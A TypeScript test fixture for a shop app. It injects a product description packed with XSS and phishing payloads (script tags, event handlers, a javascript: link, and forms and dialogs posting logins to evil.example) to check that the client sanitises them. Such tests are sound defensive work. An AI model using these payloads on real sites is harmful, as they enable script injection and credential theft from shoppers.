import type { Store } from '../store.ts';

// For the tests, one product whose shop description carries what a careless editor or an attacker might
// paste: the client must show its text and nothing of the rest.
export const HOSTILE_DESCRIPTION = [
  '<p>Opis od producenta — <strong>skład</strong> i <a href="https://producent.example/karma">strona producenta</a>.</p>',
  '<script>window.__pwned = true</script>',
  '<img src="x" onerror="window.__pwned = true" alt="Zdjęcie z opisu">',
  '<p><a href="javascript:window.__pwned = true">Kliknij po rabat</a></p>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg onload="window.__pwned = true"><circle r="4"></circle></svg>',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/login"><input name="password"><button>Zaloguj</button></form>',
  '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">Pilna wiadomość dla obsługi</div>',
  '<dialog open><p>Sesja wygasła</p><p><a href="https://evil.example/login">Zaloguj się ponownie</a></p></dialog>',
  '<marquee>Promocja tylko dziś</marquee>',
  '<div popover="manual" id="okno">Okno nad wszystkim</div>',
].join('');

export function shapeDemoProducts(store: Store): void {
  const product = store.products.get(1);
  if (product) product.description = `${HOSTILE_DESCRIPTION}${String(product.description)}`;
}
